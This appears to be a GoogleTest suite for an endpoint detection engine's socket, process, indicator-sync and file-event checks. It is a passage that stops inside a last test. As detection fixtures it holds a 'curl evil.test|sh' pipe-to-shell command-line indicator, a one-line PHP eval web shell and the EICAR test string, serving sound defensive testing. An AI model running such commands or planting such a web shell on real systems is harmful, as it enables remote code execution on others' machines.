// The detection engine: the checks of one socket and one process, the road of one file
// event, and the task (disabled start, the intel re-sync on every Nth tick, file events
// from the watch thread). Detections are taken from the fake management server, which
// receives them as REST alerts (the engine's client has no gRPC channel).
#include "detection/engine.h"

#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <memory>
#include <optional>
#include <ostream>
#include <set>
#include <string>
#include <thread>
#include <vector>

#include <boost/asio/steady_timer.hpp>
#include <boost/asio/this_coro.hpp>
#include <boost/asio/use_awaitable.hpp>
#include <fmt/format.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include "detection/heuristic.h"
#include "detection/signature.h"
#include "fake_server/fake_server.h"
#include "grpc/detection_submit.h"
#include "runtime/task.h"
#include "support.h"
#include "support/sent_detections.h"
#include "support/descriptor_exhaustion.h"
#include "telemetry/file_watch.h"
#include "telemetry/machine_sources.h"
#include "utils/crypto.h"

namespace zelto::detection::engine {
namespace {

using ::testing::ElementsAre;
using ::testing::ElementsAreArray;
using ::testing::IsEmpty;
using ioc::IoCIndicator;
using ioc::IoCType;
using zelto::testing::detector_config;
using zelto::testing::LogCapture;
using zelto::testing::make_detector;
using zelto::testing::TempDir;
using zelto::testing::test_runtime;
using json = nlohmann::json;
using namespace std::chrono_literals;

const std::string kEicar = "X5O!P%@AP[4\\PZX54(P^)7CC)7}$EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
constexpr const char* kAlertsPath = "/api/ingest/alerts";
constexpr const char* kSyncPath = "/api/agent/intel/agent-7/sync";
constexpr std::string_view kEngineTarget = "zelto_agent::detection::engine";

// A detector holding `first`, then the built-in indicators, then the hash list of the
// configuration's signature directory, shared as the daemon shares it.
std::shared_ptr<ioc::SharedIoCDetector> shared_detector(const config::Config& config,
                                                       std::vector<IoCIndicator> first = {}) {
    auto detector = make_detector(config, false);
    detector.replace_indicators(std::move(first));
    detector.load_default_indicators();
    detector.reload_signatures();
    return std::make_shared<ioc::SharedIoCDetector>(std::move(detector));
}

// The alert logs of the tests' submissions, instead of the daemon's system-wide ones.
const TempDir& alert_log_dir() {
    static const TempDir dir;
    return dir;
}

std::string served_alert_log() { return alert_log_dir().path() + "/served.log"; }

// The tests look at what the server received once the engine has gone on: their submission
// waits for the exchanges, which the daemon's does not.
boost::asio::awaitable<void> submit_to_test_logs(grpc::client::Client client, std::vector<DetectionMap> detections) {
    grpc::client::AlertLogs logs{alert_log_dir().path() + "/alert.log", served_alert_log()};
    (void)co_await test_support::submit_and_wait(std::move(client), std::move(detections), std::move(logs));
}

// What the engine observes in these tests: the real file watch over the test's own
// folders, and the sockets and processes the test lists (none unless it gives some), never
// the host's, whose processes and ports the tests do not control.
events::MachineSources test_sources(std::vector<events::ConnectionRecord> connections = {},
                                    std::vector<events::ProcessRecord> processes = {}) {
    events::MachineSources sources = telemetry::machine_sources();
    sources.list_connections = [connections = std::move(connections)] { return connections; };
    sources.list_processes = [processes = std::move(processes)] { return processes; };
    return sources;
}

// A socket of this process listening on `port` of 127.0.0.1, as the socket list reports one.
events::ConnectionRecord listening_socket(int port) {
    return {{"protocol", "tcp"},
            {"local_address", "127.0.0.1"},
            {"local_port", std::to_string(port)},
            {"state", "LISTEN"},
            {"pid", std::to_string(::getpid())}};
}

// The engine as the daemon builds it, on the test's sources, its submissions going through
// the real server link (REST to the fake server, the client having no channel) with the
// test's alert logs.
Engine make_engine_on(const config::Config& config, std::shared_ptr<ioc::SharedIoCDetector> detector,
                      events::MachineSources sources = test_sources()) {
    grpc::client::Client client(config);
    auto submit = [client](std::vector<DetectionMap> detections) {
        return submit_to_test_logs(client, std::move(detections));
    };
    return Engine(config, client, signature::builtin_signatures(),
                  std::make_shared<const heuristic::HeuristicDetector>(), std::move(detector), std::move(submit),
                  std::move(sources));
}

Engine make_engine(const config::Config& config, std::vector<IoCIndicator> first = {},
                   events::MachineSources sources = test_sources()) {
    return make_engine_on(config, shared_detector(config, std::move(first)), std::move(sources));
}

std::size_t line_count(const std::string& path) {
    std::ifstream in(path);
    std::size_t count = 0;
    for (std::string line; std::getline(in, line);) ++count;
    return count;
}

// The engine's own lines, "LEVEL message".
std::vector<std::string> engine_lines(LogCapture& log) {
    std::vector<std::string> out;
    for (const auto& line : log.lines()) {
        const auto colon = line.find(": ");
        const auto space = line.find(' ');
        if (colon == std::string::npos || space == std::string::npos) continue;
        if (line.substr(space + 1, colon - space - 1) != kEngineTarget) continue;
        out.push_back(line.substr(0, space) + " " + line.substr(colon + 2));
    }
    return out;
}

class EngineTest : public ::testing::Test {
protected:
    static void SetUpTestSuite() { server_ = new fake_server::FakeServer(); }
    static void TearDownTestSuite() { delete server_; }
    void SetUp() override {
        server_->reset();
        server_->set_default({{"status", 200}, {"body", "{}"}});
    }

    static config::Config config(const std::string& signature_dir = "/nonexistent/zelto-signatures") {
        auto cfg = detector_config(server_->http_url(), signature_dir);
        cfg.detection.enabled = true;
        cfg.detection.signature_enabled = true;
        cfg.detection.heuristic_enabled = true;
        cfg.telemetry.collect_files = false;
        return cfg;
    }

    // The detections the server received so far, in order of arrival.
    static std::vector<json> alerts() {
        std::vector<json> out;
        for (const auto& request : server_->requests("http")) {
            if (request["path"] != kAlertsPath) continue;
            out.push_back(json::parse(request["json"]["alerts"][0]["alert_data"].get<std::string>()));
        }
        return out;
    }

    // Waits (bounded) until `count` alerts satisfy `pred`; gives every alert received.
    template <class Pred>
    static std::vector<json> wait_for_alerts(std::size_t count, Pred pred, std::chrono::seconds limit = 10s) {
        const auto deadline = std::chrono::steady_clock::now() + limit;
        for (;;) {
            auto all = alerts();
            std::size_t matching = 0;
            for (const auto& alert : all) matching += pred(alert) ? 1 : 0;
            if (matching >= count || std::chrono::steady_clock::now() > deadline) return all;
            std::this_thread::sleep_for(50ms);
        }
    }

    static fake_server::FakeServer* server_;
};

fake_server::FakeServer* EngineTest::server_ = nullptr;

// --- one socket -----------------------------------------------------------------------

struct Expected {
    std::string ioc_id;
    std::string matched_value;
    std::string description;
};

struct ConnectionCase {
    std::string name;
    events::ConnectionRecord record;
    std::vector<Expected> detections;
    std::vector<std::string> lines;
};

void PrintTo(const ConnectionCase& c, std::ostream* os) { *os << c.name; }

class ConnectionCheck : public EngineTest, public ::testing::WithParamInterface<ConnectionCase> {};

TEST_P(ConnectionCheck, GivesTheDetectionsOfTheTable) {
    const auto& c = GetParam();
    const auto engine = make_engine(config());
    LogCapture log;
    test_runtime().block_on(engine.check_connection(c.record));
    EXPECT_THAT(engine_lines(log), ElementsAreArray(c.lines));
    const auto received = alerts();
    ASSERT_EQ(received.size(), c.detections.size());
    for (std::size_t i = 0; i < received.size(); ++i) {
        EXPECT_EQ(received[i]["ioc_id"], c.detections[i].ioc_id);
        EXPECT_EQ(received[i]["matched_value"], c.detections[i].matched_value);
        EXPECT_EQ(received[i]["description"], c.detections[i].description);
        EXPECT_EQ(received[i]["source"], "network");
        EXPECT_EQ(received[i]["indicator_type"], c.detections[i].ioc_id == "ip-001" ? "IPAddress" : "NetworkPort");
    }
}

const std::string kListening4444 = "Suspicious port 4444 is LISTENING locally - possible backdoor";

events::ConnectionRecord socket_record(std::string remote_address, std::string remote_port, std::string local_port,
                                       std::string state) {
    return {{"protocol", "TCP"},
            {"local_address", "0.0.0.0"},
            {"local_port", std::move(local_port)},
            {"remote_address", std::move(remote_address)},
            {"remote_port", std::move(remote_port)},
            {"state", std::move(state)},
            {"pid", "42"}};
}

INSTANTIATE_TEST_SUITE_P(
    Sockets, ConnectionCheck,
    ::testing::Values(
        ConnectionCase{"OutboundToKnownAddress",
                       socket_record("192.168.1.100", "443", "50000", "Established"),
                       {{"ip-001", "192.168.1.100:443", "Suspicious IP address"}},
                       {"INFO [DETECTION] Suspicious outbound connection: 192.168.1.100:443"}},
        ConnectionCase{"OutboundToPort4444",
                       socket_record("10.0.0.5", "4444", "50000", "Established"),
                       {{"port-4444", "10.0.0.5:4444", "Metasploit/C2 default port 4444"}},
                       {"INFO [DETECTION] Suspicious outbound connection: 10.0.0.5:4444"}},
        ConnectionCase{"OutboundToPort8080", socket_record("10.0.0.5", "8080", "50000", "Established"), {}, {}},
        ConnectionCase{"UnspecifiedRemoteV4IsNotOutbound", socket_record("0.0.0.0", "4444", "50000", "Established"), {}, {}},
        ConnectionCase{"UnspecifiedRemoteV6IsNotOutbound", socket_record("::", "4444", "50000", "Established"), {}, {}},
        ConnectionCase{"EmptyRemoteIsNotOutbound", socket_record("", "4444", "50000", "Established"), {}, {}},
        // An IPv6 peer and its port are joined as "[addr]:port", where matched and where reported.
        ConnectionCase{"OutboundToIpv6PeerOnPort4444",
                       socket_record("fe80::1", "4444", "50000", "Established"),
                       {{"port-4444", "[fe80::1]:4444", "Metasploit/C2 default port 4444"}},
                       {"INFO [DETECTION] Suspicious outbound connection: [fe80::1]:4444"}},
        ConnectionCase{"ListeningOn4444",
                       socket_record("0.0.0.0", "0", "4444", "Listen"),
                       {{"port-4444", "LISTEN:0.0.0.0:4444", kListening4444}},
                       {"INFO [DETECTION] Suspicious LISTENING port detected: 4444"}},
        ConnectionCase{"ListenStateInAnyCaseAndSignedPort",
                       socket_record("", "", "+4444", "LISTENING"),
                       {{"port-4444", "LISTEN:0.0.0.0:4444", kListening4444}},
                       {"INFO [DETECTION] Suspicious LISTENING port detected: 4444"}},
        ConnectionCase{"ListeningOn8080", socket_record("0.0.0.0", "0", "8080", "Listen"), {}, {}},
        ConnectionCase{"ListeningOn80", socket_record("0.0.0.0", "0", "80", "Listen"), {}, {}},
        ConnectionCase{"ListeningPortOutOfRange", socket_record("0.0.0.0", "0", "99999", "Listen"), {}, {}},
        ConnectionCase{"EstablishedOnLocal4444IsNotListening", socket_record("10.1.1.1", "5000", "4444", "Established"), {},
                       {}},
        ConnectionCase{"UdpSocketOnLocal4444", socket_record("", "", "4444", "UDP"), {}, {}},
        ConnectionCase{"OneSocketBothChecks",
                       socket_record("192.168.1.100", "443", "4444", "Listen"),
                       {{"ip-001", "192.168.1.100:443", "Suspicious IP address"},
                        {"port-4444", "LISTEN:0.0.0.0:4444", kListening4444}},
                       {"INFO [DETECTION] Suspicious outbound connection: 192.168.1.100:443",
                        "INFO [DETECTION] Suspicious LISTENING port detected: 4444"}},
        ConnectionCase{"RecordWithoutKeys", {}, {}, {}}),
    [](const ::testing::TestParamInfo<ConnectionCase>& info) { return info.param.name; });

TEST_F(EngineTest, ListeningPortSharedByTwoIndicatorsGivesTheEarlierOne) {
    const auto engine = make_engine(config(), {{"srv-a", IoCType::NetworkPort, "5555", "low", 0.3, "a", {}},
                                               {"srv-b", IoCType::NetworkPort, "5555", "high", 0.9, "b", {}}});
    test_runtime().block_on(engine.check_connection(socket_record("0.0.0.0", "0", "5555", "Listen")));
    const auto received = alerts();
    ASSERT_EQ(received.size(), 1u);
    EXPECT_EQ(received[0]["ioc_id"], "srv-a");
    EXPECT_EQ(received[0]["severity"], "low");
    EXPECT_EQ(received[0]["description"], "Suspicious port 5555 is LISTENING locally - possible backdoor");
}

// --- one process ----------------------------------------------------------------------

struct ProcessCase {
    std::string name;
    events::ProcessRecord record;
    std::optional<Expected> detection;
    std::vector<std::string> lines;
};

void PrintTo(const ProcessCase& c, std::ostream* os) { *os << c.name; }

class ProcessCheck : public EngineTest, public ::testing::WithParamInterface<ProcessCase> {};

const IoCIndicator kCommandLineIndicator{"srv-cmd", IoCType::CommandLine, "curl evil.test|sh", "high", 0.9,
                                         "Pipe to shell", {}};

TEST_P(ProcessCheck, GivesTheDetectionOfTheTable) {
    const auto& c = GetParam();
    const auto engine = make_engine(config(), {kCommandLineIndicator});
    LogCapture log;
    test_runtime().block_on(engine.check_process(c.record));
    EXPECT_THAT(engine_lines(log), ElementsAreArray(c.lines));
    const auto received = alerts();
    ASSERT_EQ(received.size(), c.detection ? 1u : 0u);
    if (!c.detection) return;
    EXPECT_EQ(received[0]["ioc_id"], c.detection->ioc_id);
    EXPECT_EQ(received[0]["matched_value"], c.detection->matched_value);
    EXPECT_EQ(received[0]["description"], c.detection->description);
    EXPECT_EQ(received[0]["source"], "process");
}

INSTANTIATE_TEST_SUITE_P(
    Processes, ProcessCheck,
    ::testing::Values(
        ProcessCase{"NameContainsIndicatorInAnyCase",
                    {{"pid", "7"}, {"name", "Suspicious.EXE"}, {"command_line", "Suspicious.EXE -q"}},
                    Expected{"process-001", "Suspicious.EXE", "Known malicious process"},
                    {"INFO [DETECTION] Suspicious process detected: Suspicious.EXE"}},
        ProcessCase{"HarmlessProcess", {{"pid", "8"}, {"name", "bash"}, {"command_line", "bash -c ls"}}, std::nullopt,
                    {}},
        ProcessCase{"CommandLineWithoutNameIsUnknown",
                    {{"pid", "9"}, {"command_line", "sh -c curl evil.test|sh"}},
                    Expected{"srv-cmd", "sh -c curl evil.test|sh", "Pipe to shell"},
                    {"INFO [DETECTION] Suspicious process detected: unknown"}},
        ProcessCase{"ColonInNameMovesTheRestToTheCommandLine",
                    {{"pid", "10"}, {"name", "tool:suspicious.exe"}},
                    std::nullopt,
                    {}},
        ProcessCase{"NameWithoutCommandLine",
                    {{"pid", "11"}, {"name", "suspicious.exe"}},
                    Expected{"process-001", "suspicious.exe", "Known malicious process"},
                    {"INFO [DETECTION] Suspicious process detected: suspicious.exe"}}),
    [](const ::testing::TestParamInfo<ProcessCase>& info) { return info.param.name; });

// --- the cycle a sync wakes -------------------------------------------------------------

// The indicators of `detector` become `first` followed by the built-in ones, as a sync makes them.
void sync_to(ioc::SharedIoCDetector& detector, std::vector<IoCIndicator> first) {
    auto replace = [&detector, &first]() -> boost::asio::awaitable<void> {
        auto guard = co_await detector.write();
        guard->replace_indicators(std::move(first));
        guard->load_default_indicators();
    };
    test_runtime().block_on(replace());
}

// A listening port that only a synced indicator names.
constexpr int kNewPort = 45455;

const IoCIndicator kBuiltinProcess{"process-001", IoCType::ProcessName, "suspicious.exe", "medium", 0.8,
                                   "Known malicious process", {"process", "malware"}};

struct WokenCycleCase {
    std::string name;
    // What the sync brings ahead of the built-in indicators; none: the list stays as it is.
    std::optional<std::vector<IoCIndicator>> synced;
    // The ioc_id of each detection the woken cycle reports, in order.
    std::vector<std::string> reported;
};

void PrintTo(const WokenCycleCase& c, std::ostream* os) { *os << c.name; }

class WokenCycle : public EngineTest, public ::testing::WithParamInterface<WokenCycleCase> {};

// A first cycle reports the listener on 4444 and the process; the cycle a sync wakes then
// reports only the findings of indicators the first cycle's list did not hold.
TEST_P(WokenCycle, ReportsOnlyWhatTheNewIndicatorsAdd) {
    const auto& c = GetParam();
    auto listings = std::make_shared<std::atomic<int>>(0);
    events::MachineSources sources = test_sources({listening_socket(4444), listening_socket(kNewPort)},
                                                  {{{"pid", "7"}, {"name", "suspicious.exe"}}});
    sources.list_processes = [listings, processes = sources.list_processes] {
        ++*listings;
        return processes();
    };
    auto detector = shared_detector(config());
    const auto engine = make_engine_on(config(), detector, std::move(sources));
    const auto first = test_runtime().block_on(engine.run_detection_cycle());
    auto ids = [] {
        std::vector<std::string> out;
        for (const auto& alert : alerts()) out.push_back(alert["ioc_id"]);
        return out;
    };
    ASSERT_THAT(ids(), ElementsAre("port-4444", "process-001"));
    if (c.synced) sync_to(*detector, *c.synced);
    const auto second = test_runtime().block_on(engine.run_detection_cycle(first));
    const auto all = ids();
    EXPECT_THAT(std::vector<std::string>(all.begin() + 2, all.end()), ElementsAreArray(c.reported));
    // A list that did not change is not looked for at all.
    EXPECT_EQ(*listings, c.synced ? 2 : 1);
    EXPECT_EQ(second == first, !c.synced);
}

INSTANTIATE_TEST_SUITE_P(
    Syncs, WokenCycle,
    ::testing::Values(
        WokenCycleCase{"ListUnchanged", std::nullopt, {}},
        // The list is a new one, its indicators the same: nothing is new.
        WokenCycleCase{"SameIndicatorsAgain", std::vector<IoCIndicator>{kBuiltinProcess}, {}},
        WokenCycleCase{"OneNewIndicator",
                       std::vector<IoCIndicator>{{"srv-port", IoCType::NetworkPort, std::to_string(kNewPort),
                                                  "high", 0.9, "test port", {}}},
                       {"srv-port"}},
        // A new indicator that matches ahead of an old one gives a new detection.
        WokenCycleCase{"NewIndicatorAheadOfAnOldOne",
                       std::vector<IoCIndicator>{{"srv-proc", IoCType::ProcessName, "suspicious", "high", 0.9,
                                                  "test process", {}}},
                       {"srv-proc"}},
        // An indicator whose value changed is a new one.
        WokenCycleCase{"ChangedIndicator",
                       std::vector<IoCIndicator>{{"process-001", IoCType::ProcessName, "suspicious.ex", "medium",
                                                  0.8, "Known malicious process", {"process", "malware"}}},
                       {"process-001"}}),
    [](const ::testing::TestParamInfo<WokenCycleCase>& info) { return info.param.name; });

// --- one file event -------------------------------------------------------------------

class FileEventAnalysis : public EngineTest {
protected:
    // The event the watch thread sends for `path`, given what the engine gives the thread.
    static events::FileEvent event_for(const Engine& engine, const std::string& path) {
        auto event = telemetry::file::measure_file(path, engine.watch_options());
        EXPECT_TRUE(event) << path;
        return event.value_or(unread({{"path", path}}));
    }
    // An event whose file the watch thread did not read: the record alone.
    static events::FileEvent unread(events::FileEventMap record, std::string raw_path = {}) {
        events::FileEvent event;
        event.path = raw_path.empty() && record.contains("path") ? record.at("path") : std::move(raw_path);
        event.record = std::move(record);
        return event;
    }
    void analyze(const Engine& engine, events::FileEvent event) {
        test_runtime().block_on(engine.analyze_file_event(std::move(event)));
    }
    TempDir dir_;
};

TEST_F(FileEventAnalysis, EicarGivesTheFileAnalysisAndTheIndicatorDetection) {
    const auto engine = make_engine(config());
    const auto path = dir_.write("eicar.com", kEicar);
    const auto logged = line_count(served_alert_log());
    analyze(engine, event_for(engine, path));
    EXPECT_EQ(line_count(served_alert_log()), logged + 2);
    const auto received = alerts();
    ASSERT_EQ(received.size(), 2u);
    EXPECT_EQ(received[0], (json{{"signature", "eikar-standard-test"}, {"file_path", path}}));
    EXPECT_EQ(received[1]["ioc_id"], "filehash-001");
    EXPECT_EQ(received[1]["matched_value"], path);
    EXPECT_EQ(received[1]["source"], "file");
}

TEST_F(FileEventAnalysis, HeuristicScoreAboveOneHalfIsReported) {
    const auto engine = make_engine(config());
    const auto path = dir_.write("shell.php", "<?php eval($_GET['c']); ?>");
    analyze(engine, event_for(engine, path));
    const auto received = alerts();
    ASSERT_EQ(received.size(), 1u);
    EXPECT_EQ(received[0], (json{{"heuristic_confidence", "0.7"}, {"file_path", path}}));
}

TEST_F(FileEventAnalysis, ScoreOfExactlyOneHalfIsNot) {
    const auto engine = make_engine(config());
    // ".exe" scores 0.5; under /tmp the dropper rule of the indicator scan still fires.
    const auto path = dir_.write("setup.exe", "hello");
    analyze(engine, event_for(engine, path));
    const auto received = alerts();
    ASSERT_EQ(received.size(), 1u);
    EXPECT_EQ(received[0]["ioc_id"], "behavioral-dropper-001");
    EXPECT_EQ(received[0]["matched_value"], path);
}

TEST_F(FileEventAnalysis, SwitchedOffChecksLeaveOnlyTheIndicatorScan) {
    auto cfg = config();
    cfg.detection.signature_enabled = false;
    cfg.detection.heuristic_enabled = false;
    const auto engine = make_engine(cfg);
    analyze(engine, event_for(engine, dir_.write("eicar.com", kEicar)));
    analyze(engine, event_for(engine, dir_.write("shell.php", "<?php eval($_GET['c']); ?>")));
    const auto received = alerts();
    ASSERT_EQ(received.size(), 1u);
    EXPECT_EQ(received[0]["ioc_id"], "filehash-001");
}

TEST_F(FileEventAnalysis, DigestInTheHashListGivesTheHashSetDetection) {
    const std::string content = "listed, though harmless";
    const std::string digest = utils::crypto::hash_sha256(content);
    TempDir signatures;
    signatures.write("signatures.json", "[{\"sha256\": \"" + digest + "\"}]");
    const auto engine = make_engine(config(signatures.path()));
    const auto path = dir_.write("listed.txt", content);
    analyze(engine, event_for(engine, path));
    const auto received = alerts();
    ASSERT_EQ(received.size(), 1u);
    EXPECT_EQ(received[0]["ioc_id"], "hash-" + digest);
    EXPECT_EQ(received[0]["matched_value"], path);
    EXPECT_EQ(received[0]["description"], "Matched synced malware signature database");
}

// A file the watch gives no digests (one of many MiB: from 1 MiB on the engine reads it, from
// 10 MiB on the record carries none) is scanned with the digests of the engine's own read, so
// that a listed one is found whatever its size, by its SHA-256 digest in the hash list or by
// its MD5 digest in a FileHash indicator.
struct ListedFileCase {
    std::string name;
    std::size_t size;
    bool by_md5;
};

void PrintTo(const ListedFileCase& c, std::ostream* os) { *os << c.name; }

class ListedLargeFile : public FileEventAnalysis, public ::testing::WithParamInterface<ListedFileCase> {};

TEST_P(ListedLargeFile, IsFoundByTheDigestsOfTheEnginesRead) {
    const auto& param = GetParam();
    const std::string content(param.size, 'l');
    const std::string sha256 = utils::crypto::hash_sha256(content);
    const std::string md5 = utils::crypto::md5_hex(content);
    TempDir signatures;
    signatures.write("signatures.json", "[{\"sha256\": \"" + (param.by_md5 ? std::string(64, '0') : sha256) + "\"}]");
    const IoCIndicator by_md5{"srv-md5", IoCType::FileHash, md5, "high", 0.9, "Listed by its MD5 digest", {}};
    const auto engine = make_engine(config(signatures.path()), param.by_md5 ? std::vector{by_md5}
                                                                             : std::vector<IoCIndicator>{});
    const auto path = dir_.write("listed.bin", content);
    // The event the watch thread sends: below 10 MiB it leaves the digests to the engine (its
    // own reads stop at 1 MiB), from 10 MiB on the record has none.
    auto event = unread({{"path", path}, {"size", std::to_string(content.size())}});
    if (param.size < telemetry::file::kMaxHashedBytes) event.digests_left = true;
    else event = event_for(engine, path);
    ASSERT_FALSE(event.record.contains("hash_sha256")) << "the watch read the file itself";
    analyze(engine, std::move(event));
    const auto received = alerts();
    ASSERT_EQ(received.size(), 1u);
    EXPECT_EQ(received[0]["ioc_id"], param.by_md5 ? "srv-md5" : "hash-" + sha256);
    EXPECT_EQ(received[0]["matched_value"], path);
}

INSTANTIATE_TEST_SUITE_P(
    Sizes, ListedLargeFile,
    ::testing::Values(ListedFileCase{"TwoMiB", 2u << 20, false}, ListedFileCase{"ExactlyTenMiB", 10'485'760, false},
                      ListedFileCase{"TwelveMiB", 12u << 20, false},
                      ListedFileCase{"TwelveMiBByItsMd5", 12u << 20, true}),
    [](const ::testing::TestParamInfo<ListedFileCase>& info) { return info.param.name; });

TEST_F(FileEventAnalysis, VanishedFileIsStillScannedWithTheEventsDigests) {
    const auto engine = make_engine(config());
    const auto path = dir_.path() + "/gone.com";
    analyze(engine, unread({{"path", path}, {"hash_md5", "44d88612fea8a8f36de82e1278abb02f"}}));
    const auto received = alerts();
    ASSERT_EQ(received.size(), 1u);
    EXPECT_EQ(received[0]["ioc_id"], "filehash-001");
    EXPECT_EQ(received[0]["matched_value"], path);
}

// The watch thread's one read decides: the engine neither reads nor hashes the file again,
// so a file removed or rewritten after that read is judged by what was read.
TEST_F(FileEventAnalysis, TheWatchThreadsReadIsTheOneThatCounts) {
    const auto engine = make_engine(config());
    const auto eicar = dir_.write("eicar.com", kEicar);
    const auto shell = dir_.write("shell.php", "<?php eval($_GET['c']); ?>");
    auto eicar_event = event_for(engine, eicar);
    auto shell_event = event_for(engine, shell);
    ASSERT_TRUE(shell_event.content_check);
    std::filesystem::remove(eicar);
    dir_.write("shell.php", "harmless now");
    analyze(engine, std::move(eicar_event));
    analyze(engine, std::move(shell_event));
    const auto received = alerts();
    ASSERT_EQ(received.size(), 3u);
    EXPECT_EQ(received[0], (json{{"signature", "eikar-standard-test"}, {"file_path", eicar}}));
    EXPECT_EQ(received[1]["ioc_id"], "filehash-001");
    EXPECT_EQ(received[2], (json{{"heuristic_confidence", "0.7"}, {"file_path", shell}}));
}

// A file the watch thread did not read (too large for it, say) is read by the engine at the
// path the file system gives it, which for a name that is not valid UTF-8 differs from the
// text that the detections carry.
TEST_F(FileEventAnalysis, AnUnreadFileIsReadAtItsRawPath) {
    const auto engine = make_engine(config());
    const auto raw = dir_.write("bad\xff.com", kEicar);
    const auto shell_raw = dir_.write("shell\xfe.php", "<?php eval($_GET['c']); ?>");
    analyze(engine, unread({{"path", dir_.path() + "/bad\xef\xbf\xbd.com"}}, raw));
    analyze(engine, unread({{"path", dir_.path() + "/shell\xef\xbf\xbd.php"}}, shell_raw));
    const auto received = alerts();
    ASSERT_EQ(received.size(), 3u);
    // The detections name each file by its text, invalid UTF-8 replaced; the events carry no
    // digests, so the indicator scan takes those of the engine's read.
    EXPECT_EQ(received[0], (json{{"signature", "eikar-standard-test"}, {"file_path", dir_.path() + "/bad\xef\xbf\xbd.com"}}));
    EXPECT_EQ(received[1]["ioc_id"], "filehash-001");
    EXPECT_EQ(received[1]["matched_value"], dir_.path() + "/bad\xef\xbf\xbd.com");
    EXPECT_EQ(received[2],
              (json{{"heuristic_confidence", "0.7"}, {"file_path", dir_.path() + "/shell\xef\xbf\xbd.php"}}));
}

// A file that neither the watch thread nor the engine could open for want of descriptors is
// not passed over in silence.
TEST_F(FileEventAnalysis, AFileUnreadForWantOfDescriptorsIsLoggedWithItsPath) {
    const auto engine = make_engine(config());
    const auto path = dir_.write("held.com", kEicar);
    LogCapture log;
    {
        zelto::test_support::DescriptorExhaustion exhaustion;
        ASSERT_TRUE(exhaustion.full());
        analyze(engine, unread({{"path", path}}));
    }
    EXPECT_THAT(engine_lines(log),
                ::testing::Contains("WARN File " + path + " could not be analysed: Too many open files"));
}

// A file beyond the engine's size cap is not read, and says so; one just within it is read.
TEST_F(FileEventAnalysis, AFileBeyondTheSizeCapIsLoggedWithItsPath) {
    const auto engine = make_engine(config());
    const auto large = dir_.write("large.bin", "");
    const auto within = dir_.write("within.bin", "");
    // Sparse: the sizes cost no disk space.
    ASSERT_EQ(::truncate(large.c_str(), static_cast<off_t>(kMaxFileBytes + 1)), 0);
    ASSERT_EQ(::truncate(within.c_str(), static_cast<off_t>(kMaxFileBytes)), 0);
    LogCapture log;
    analyze(engine, unread({{"path", large}}));
    analyze(engine, unread({{"path", within}}));
    const auto lines = engine_lines(log);
    EXPECT_THAT(lines, ::testing::Contains(fmt::format("INFO File {} could not be analysed: larger than {} bytes",
                                                       large, kMaxFileBytes)));
    EXPECT_THAT(lines, ::testing::Not(::testing::Contains(::testing::HasSubstr(within))));
}

TEST_F(FileEventAnalysis, FifosAndDeviceLinksAreNotRead) {
    const auto engine = make_engine(config());
    const std::string fifo = dir_.path() + "/fifo.exe.sh";
    ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
    const std::string zero = dir_.path() + "/zero";
    std::filesystem::create_symlink("/dev/zero", zero);
    const auto started = std::chrono::steady_clock::now();
    analyze(engine, unread({{"path", fifo}}));
    analyze(engine, unread({{"path", zero}, {"hash_md5", "44d88612fea8a8f36de82e1278abb02f"}}));
    EXPECT_LT(std::chrono::steady_clock::now() - started, 5s);
    const auto received = alerts();
    ASSERT_EQ(received.size(), 1u);  // the digest the event carries, nothing from the content
    EXPECT_EQ(received[0]["ioc_id"], "filehash-001");
}

TEST_F(FileEventAnalysis, EventWithoutPathIsDropped) {
    const auto engine = make_engine(config());
    analyze(engine, unread({{"hash_md5", "44d88612fea8a8f36de82e1278abb02f"}, {"size", "68"}}, dir_.path()));
    EXPECT_THAT(server_->requests(), IsEmpty());
}

// --- the same analysis on the watch thread ----------------------------------------------

// The detections of one submission, without the time each alert carries.
std::vector<DetectionMap> without_times(std::vector<DetectionMap> detections) {
    for (auto& detection : detections) detection.erase("timestamp");
    return detections;
}

struct AtOnceCase {
    const char* name;
    const char* file;
    std::string content;
    std::size_t detections;
    bool signatures = true;
    bool heuristic = true;
};

void PrintTo(const AtOnceCase& c, std::ostream* os) { *os << c.name; }

class FileEventAtOnce : public FileEventAnalysis, public ::testing::WithParamInterface<AtOnceCase> {};

// The watch thread's analysis gives, for an event it read and checked, exactly the
// detections the engine's task gives for the same event, in the same order.
TEST_P(FileEventAtOnce, DecidesWhatTheEngineDecides) {
    auto cfg = config();
    cfg.detection.signature_enabled = GetParam().signatures;
    cfg.detection.heuristic_enabled = GetParam().heuristic;
    const auto detector = shared_detector(cfg);
    auto by_engine = std::make_shared<std::vector<DetectionMap>>();
    DetectionSubmitter collect = [by_engine](std::vector<DetectionMap> detections) -> boost::asio::awaitable<void> {
        for (auto& detection : detections) by_engine->push_back(std::move(detection));
        co_return;
    };
    const Engine engine(cfg, grpc::client::Client(cfg), signature::builtin_signatures(),
                        std::make_shared<const heuristic::HeuristicDetector>(), detector, collect,
                        test_sources());
    const auto event = event_for(engine, dir_.write(GetParam().file, GetParam().content));
    analyze(engine, event);

    std::vector<DetectionMap> at_once;
    const ImmediateSubmitter submit = [&at_once](std::vector<DetectionMap> detections,
                                                 const grpc::client::DeferredDetections& then) {
        for (auto& detection : detections) at_once.push_back(std::move(detection));
        if (then) {
            for (auto& detection : then()) at_once.push_back(std::move(detection));
        }
    };
    RepeatedDetections repeated;
    ASSERT_TRUE(analyze_file_event_at_once(cfg, signature::builtin_signatures(), *detector, repeated, submit, event));
    EXPECT_EQ(without_times(at_once), without_times(*by_engine));
    EXPECT_EQ(at_once.size(), GetParam().detections);
}

INSTANTIATE_TEST_SUITE_P(
    Files, FileEventAtOnce,
    ::testing::Values(AtOnceCase{"EicarGivesBothDetections", "eicar.com", kEicar, 2},
                      AtOnceCase{"HeuristicScore", "shell.php", "<?php eval($_GET['c']); ?>", 1},
                      AtOnceCase{"DropperRule", "setup.exe", "hello", 1},
                      AtOnceCase{"NothingFound", "notes.txt", "nothing to see", 0},
                      AtOnceCase{"ChecksSwitchedOff", "eicar.com", kEicar, 1, false, false},
                      AtOnceCase{"SignaturesOnly", "shell.php", "<?php eval($_GET['c']); ?>", 0, true, false}),
    [](const auto& info) { return std::string(info.param.name); });

// What needs a read of the file or a wait is left to the engine's task, untouched.
TEST_F(FileEventAnalysis, AtOnceLeavesToTheEngineWhatNeedsARead) {
    const auto cfg = config();
    const auto detector = shared_detector(cfg);
